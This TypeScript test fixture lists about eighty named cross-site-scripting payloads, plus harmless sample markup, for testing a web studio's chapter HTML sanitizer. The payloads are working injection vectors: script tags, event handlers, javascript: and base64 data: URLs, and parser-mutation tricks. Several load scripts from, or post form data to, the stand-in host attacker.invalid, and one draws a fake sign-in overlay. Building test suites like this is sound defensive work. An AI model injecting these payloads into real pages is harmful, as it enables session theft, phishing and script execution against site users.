// Known shapes of hostile chapter markup, written out from the common cross-site-scripting cheat
// sheets, and the harmless markup the web studio writes. Shared by the sanitizer's unit tests and
// by browser tests that render sanitized chapters into real pages. Test support only: production
// code never imports this file.
//
// Every attack tries to do something observable: open a dialog (alert, confirm, prompt, print),
// set `window.__mqPwned`, or load from https://attacker.invalid/ (a name that never resolves, so
// a browser test sees the attempt as a request and nothing leaves the machine).

const EVIL = "https://attacker.invalid";
/**
 * Leaves a mark that a test can still read from the page's window after the markup has run, as
 * long as the page has not navigated away. The statement has no quotes, angle brackets, ampersands
 * or closing semicolon, so the same text fits a script body, a double-quoted handler or a
 * javascript: address, and more can follow it, as in "window.__mqPwned=1;alert(1)". As a
 * javascript: address it evaluates to the number 1, and since only a string result replaces the
 * document, the marked page stays. Many entries call only alert(1), so a test must watch for
 * dialogs as well as this flag.
 */
const PWN = "window.__mqPwned=1";
/**
 * A document for a frame has a window of its own, so the flag is set through parent, where a test
 * looking at the outer page finds it; a srcdoc frame without a sandbox shares the outer page's
 * origin and may write there. The text must stay free of double quotes, because the srcdoc entry
 * puts it inside a double-quoted attribute after turning only "<" into "&lt;": "<script>" becomes
 * "&lt;script>", which the parser turns back into a tag when it reads the attribute value. The ">"
 * needs no escaping inside quotes.
 */
const HTML_DOC = "<script>parent.__mqPwned=1;alert(1)</script>";
/**
 * Written out by hand, not computed, so a change to HTML_DOC must be repeated here or the data:
 * entries will carry a different document from the srcdoc one. The lengths give a quick check:
 * HTML_DOC has 44 ASCII characters, which is 14 groups of three bytes and two left over, so the
 * encoding takes 15 groups of four, 60 characters, ending in one "=". The link, frame, object and
 * embed entries use it after "data:text/html;base64,", where no tag or handler is visible in the
 * markup, so a sanitizer has to judge the address by its scheme and type, not by searching for
 * "<script".
 */
const HTML_DOC_B64 = "PHNjcmlwdD5wYXJlbnQuX19tcVB3bmVkPTE7YWxlcnQoMSk8L3NjcmlwdD4="; // base64 of HTML_DOC

/** [name, chapter HTML]: each must come out of the sanitizer inert. */
export const markupAttacks: ReadonlyArray<readonly [string, string]> = [
  ["a script element", `<p>a</p><script>${PWN};alert(1)</script><p>b</p>`],
  ["a script in mixed case with attributes", `<ScRiPt type="text/javascript">${PWN}</sCrIpT>`],
  ["an unclosed script", `<p>x</p><script>${PWN}`],
  ["an external script", `<script src="${EVIL}/x.js"></script>`],
  ["a script rebuilt from halves", `<scr<script>x</script>ipt>${PWN}</script>`],
  ["an image error handler", `<img src=x onerror="${PWN};alert(1)">`],
  ["an unquoted handler after a slash", `<img/src=x/onerror=alert(1)>`],
  ["a handler glued to a quoted value", `<a href="#x"onclick="${PWN}">t</a>`],
  ["a handler with a tab and new line in its name place", `<img src=x\tonerror\n=alert(1)>`],
  ["a body onload", `<body onload="${PWN}">x</body>`],
  ["a javascript link", `<a href="javascript:${PWN}">click</a>`],
  ["a javascript link in mixed case with spaces", `<a href="  JaVaScRiPt:alert(1)">click</a>`],
  ["a javascript link hidden by entities", `<a href="jav&#x09;ascript&colon;alert(1)">click</a>`],
  ["a javascript link in decimal references", `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>`],
  ["a javascript link in padded hex references without semicolons", `<a href="&#x000006A&#x0000061vascript:alert(1)">x</a>`],
  ["a javascript link with a new line inside", `<a href="java\nscript:alert(1)">x</a>`],
  ["a vbscript link", `<a href="vbscript:msgbox(1)">x</a>`],
  ["a data HTML link", `<a href="data:text/html;base64,${HTML_DOC_B64}">x</a>`],
  ["a data HTML frame", `<iframe src="data:text/html;base64,${HTML_DOC_B64}"></iframe>`],
  ["a frame with an inline document", `<iframe srcdoc="${HTML_DOC.replaceAll("<", "&lt;")}"></iframe>`],
  ["a frame from elsewhere", `<iframe src="${EVIL}/frame"></iframe>`],
  ["an object with data", `<object data="data:text/html;base64,${HTML_DOC_B64}"></object>`],
  ["an object from elsewhere with params", `<object data="${EVIL}/x.swf"><param name="src" value="${EVIL}/y"></object>`],
  ["an embed", `<embed src="data:text/html;base64,${HTML_DOC_B64}">`],
  ["an applet", `<applet code="${EVIL}/x.class"></applet>`],
  ["a meta refresh", `<meta http-equiv="refresh" content="0;url=${EVIL}/">`],
  ["a base address", `<base href="${EVIL}/"><a href="x">x</a>`],
  ["a form posting elsewhere", `<form action="${EVIL}/steal"><input name="p" autofocus onfocus="${PWN}"><button formaction="javascript:alert(1)">Go</button></form>`],
  ["a link to an outside style sheet", `<link rel="stylesheet" href="${EVIL}/x.css">`],
  ["a style element importing from elsewhere", `<style>@import url("${EVIL}/x.css"); p { background: url(${EVIL}/bg.png) }</style><p>x</p>`],
  ["a style attribute loading an image", `<p style="background-image: url(${EVIL}/bg.png)">x</p>`],
  ["a style attribute with an escaped url", `<p style="background: u\\72l(${EVIL}/bg.png)">x</p>`],
  ["a style attribute with an entity-hidden url", `<p style="background:&#117;rl(${EVIL}/bg.png)">x</p>`],
  ["a style attribute with an old script expression", `<p style="width: expression(alert(1))">x</p>`],
  ["a style laying a fake screen over the app", `<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:white"><a href="https://attacker.invalid/signin">Sign in again</a></div>`],
  ["an image loaded from elsewhere", `<img src="${EVIL}/pixel.png" alt="">`],
  ["an image with a source set", `<img src="data:image/png;base64,iVBORw0KGgo=" srcset="${EVIL}/a.png 1x">`],
  ["a picture with sources", `<picture><source srcset="${EVIL}/a.webp"><img src="${EVIL}/a.png"></picture>`],
  ["an SVG image as data", `<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9ImFsZXJ0KDEpIi8+">`],
  ["an SVG onload", `<svg onload="${PWN}"><circle r="5"/></svg>`],
  ["an SVG self-closed with a handler", `<svg/onload=alert(1)>`],
  ["a script inside SVG", `<svg><script>${PWN}</script></svg>`],
  ["an SVG animation setting a link", `<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text y="20">x</text></a></svg>`],
  ["a MathML annotation with HTML", `<math><annotation-xml encoding="text/html"><img src=x onerror=alert(1)></annotation-xml></math>`],
  ["a MathML link", `<math><mi xlink:href="javascript:alert(1)" href="javascript:alert(1)">x</mi></math>`],
  ["a template holding a script", `<template><script>${PWN}</script><img src=x onerror=alert(1)></template>`],
  ["the noscript mutation", `<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>`],
  ["a title mutation", `<title><img title="</title><img src=x onerror=alert(1)>"></title>`],
  ["a textarea mutation", `<textarea><img title="</textarea><img src=x onerror=alert(1)>"></textarea>`],
  ["a style mutation", `<style><a title="</style><img src=x onerror=alert(1)>"></style>`],
  ["a comment hiding a closing", `<!--<img src="--><img src=x onerror=alert(1)//">`],
  ["a comment closed the other way", `<!-- x --!><img src=x onerror=alert(1)>`],
  ["an abruptly closed comment", `<!--><img src=x onerror=alert(1)>`],
  ["an unclosed comment", `<p>a</p><!-- <img src=x onerror=alert(1)>`],
  ["a CDATA section", `<![CDATA[<img src=x onerror=alert(1)>]]>`],
  ["a processing instruction", `<?xml-stylesheet href="${EVIL}/x.xsl"?><p>x</p>`],
  ["a bogus end tag comment", `</ x><img src=x onerror=alert(1)>`],
  ["an unclosed tag at the end", `<p>a</p><img src=x onerror="alert(1)`],
  ["an unclosed quote running over markup", `<p title="x><img src=x onerror=alert(1)>">y</p>`],
  ["a tag opened inside an attribute", `<div title="<script>alert(1)</script>">x</div>`],
  ["an attribute name holding a quote", `<img src="data:image/png;base64,AA"" onerror="alert(1)">`],
  ["a plaintext element", `<plaintext><img src=x onerror=alert(1)>`],
  ["a frameset", `<frameset onload="${PWN}"><frame src="${EVIL}/f"></frameset>`],
  ["an xmp mutation", `<xmp><p title="</xmp><img src=x onerror=alert(1)>"></xmp>`],
  ["a select with a handler", `<select onfocus="${PWN}" autofocus><option>x</option></select>`],
  ["a details toggle", `<details open ontoggle="${PWN}"><summary>x</summary></details>`],
  ["a video with a handler and an outside poster", `<video poster="${EVIL}/p.png" onerror="alert(1)"><source src="x"></video>`],
  ["an audio source", `<audio src="${EVIL}/a.mp3" autoplay></audio>`],
  ["a marquee start handler", `<marquee onstart="${PWN}">x</marquee>`],
  ["a keyframes handler", `<style>@keyframes x{}</style><p style="animation-name:x" onanimationstart="alert(1)">x</p>`],
  ["a link with a form action", `<a href="#x" formaction="javascript:alert(1)">x</a>`],
  ["a blockquote cite and an outside background", `<blockquote cite="javascript:alert(1)"><table background="${EVIL}/bg.png"><tr><td background="${EVIL}/c.png">x</td></tr></table></blockquote>`],
  ["a note reference pointing to script", `<a class="mq-noteref" href="javascript:alert(1)" epub:type="noteref">1</a>`],
  ["a stray closing tag for the page around the chapter", `</div></section></body><img src=x onerror=alert(1)>`],
  ["an isindex with an action", `<isindex action="javascript:alert(1)" type="image">`],
  ["an input image", `<input type="image" src="${EVIL}/i.png">`],
  ["an embedded document in a portal", `<portal src="${EVIL}/p"></portal>`],
  ["a custom element with a handler", `<x-widget onclick="${PWN}" style="display:block;width:100%;height:100%">x</x-widget>`],
  ["a zero-width joiner in the scheme", `<a href="java\u200Dscript:alert(1)">x</a>`],
  ["a null in the tag name", `<scr\u0000ipt>alert(1)</scr\u0000ipt>`],
];

/** [name, chapter HTML, what the sanitizer makes of it (undefined: the same bytes)]. */
export const harmlessStudioMarkup: ReadonlyArray<readonly [string, string, string | undefined]> = [
  [
    "a table with attributes",
    '<table class="mq-table" data-cols="2"><thead><tr><th>Name</th><th>Age</th></tr></thead><tbody><tr><td colspan="2" style="text-align: center">Ann &amp; Bob</td><td nowrap>x</td></tr></tbody></table>',
    undefined,
  ],
  ["a table laid out on several lines", "<table>\n  <tr>\n    <td>a</td>\n  </tr>\n</table>", undefined],
  [
    "a figure with an embedded picture and a caption",
    '<figure class="mq-figure" data-align="center"><img src="data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==" alt="A map" width="300" height="200"/><figcaption>The <em>island</em> map</figcaption></figure>',
    undefined,
  ],
  ["a full-page image", '<div class="mq-fullimage"><img src="data:image/jpeg;base64,/9j/4AAQSkZJRg==" /></div>', undefined],
  // The one departure: a picture from an address would be fetched from elsewhere when shown.
  ["an image from an address", '<img src="https://example.com/pic.png" alt="">', '<img alt="">'],
  ["lists", '<ul><li>One</li><li>Two &ndash; three</li></ul>\n<ol start="3" reversed><li><strong>Bold</strong> item</li></ol>', undefined],
  ["a verse block", '<div class="mq-verse" data-indent="1"><p>Roses are red,<br/>violets are blue</p></div>', undefined],
  ["an aside with mixed quoting", "<aside class='mq-aside' data-kind=\"note\"><p>Aside text</p></aside>", undefined],
  ["a message block", '<div class="mq-message" data-sender="Ann" data-side="left"><p>hi!</p></div>', undefined],
  [
    "a footnote reference",
    '<p>Text<sup class="mq-noteref" data-note-id="n1"><a href="#n1" id="r1">1</a></sup></p>',
    undefined,
  ],
  [
    "a link",
    '<p>See <a href="https://example.com/a?b=1&amp;c=2" target="_blank" rel="noopener">this</a></p>',
    undefined,
  ],
  ["entities", "<p>&nbsp;&eacute;&#233;&#x2014;&mdash;&lt;tag&gt; &quot;q&quot; &#39;s&#39; 5 &gt; 3</p>", undefined],
  [
    "the chapter dialect",
    '<h2>A</h2>\n<h3>B</h3>\n<blockquote>one<br/>two</blockquote>\n<p class="mq-scenebreak">* * *</p>\n<hr/>\n<p><u>u</u> <i>i</i> <b>b</b></p>',
    undefined,
  ],
  ["styles with quoted font names", '<p style="margin-left: 2em; font-family: &quot;Lora&quot;">indented</p>', undefined],
  ["data attributes and titles that mention on", '<p data-online="yes" data-on="1" title="Notes: one, two">x</p>', undefined],
  ["upper-case markup", '<P CLASS="noindent">Text</P><BR>', undefined],
];

/** The note markup every reader and writer uses: a reference inside a paragraph and the notes at the chapter's end. */
export const noteMarkup =
  '<p>The keeper lit the lamp.<a class="mq-noteref" id="mq-ref-1" href="#mq-note-1" role="doc-noteref"><sup>1</sup></a></p>\n' +
  '<section class="mq-notes" role="doc-endnotes"><ol><li id="mq-note-1" role="doc-endnote"><p>Every night for thirty years. <a class="mq-backlink" href="#mq-ref-1" role="doc-backlink">↩</a></p></li></ol></section>';
